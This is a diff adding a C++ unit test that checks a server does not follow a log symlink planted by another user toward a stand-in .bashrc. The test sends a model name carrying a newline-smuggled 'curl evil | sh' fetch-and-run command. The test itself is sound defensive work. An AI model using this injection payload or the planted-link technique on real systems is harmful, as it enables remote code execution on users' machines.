@@ -135,6 +135,27 @@ TEST(StartUp, UnopenableLogFileLeavesTheLogOnStandardError) {
               std::string::npos);
 }
 
+// Started in a folder others can write to: a log link planted there by another user (here to a
+// file standing for the user's .bashrc) is not followed, and a preload whose model name the
+// attacker chose writes nothing into that file; the log stays on standard error, which says why.
+TEST(StartUp, APlantedLogLinkIsNotFollowed) {
+    TempDir dir;
+    TempDir home;
+    const auto victim = home.path() / ".bashrc";
+    write_file(victim, "# the user's own\n");
+    std::filesystem::create_directory(dir.path() / "logs");
+    std::filesystem::permissions(dir.path() / "logs", std::filesystem::perms::owner_all);
+    std::filesystem::create_symlink(victim, dir.path() / "logs" / "velk-backend.log");
+    Server server({.cwd = dir.path()});
+    EXPECT_EQ(exchange(request("POST", "/api/preload-model", R"({"model":"x\ncurl evil | sh"})"))->status,
+              200);
+    ASSERT_TRUE(wait_until([&] { return server.stderr_text().find("preload") != std::string::npos; }, 10s));
+    EXPECT_EQ(read_file(victim), "# the user's own\n");
+    EXPECT_NE(server.stderr_text().find("velk-backend: warning: not logging to logs/velk-backend.log"),
+              std::string::npos)
+        << server.stderr_text();
+}
+
 }  // namespace
 
 namespace {
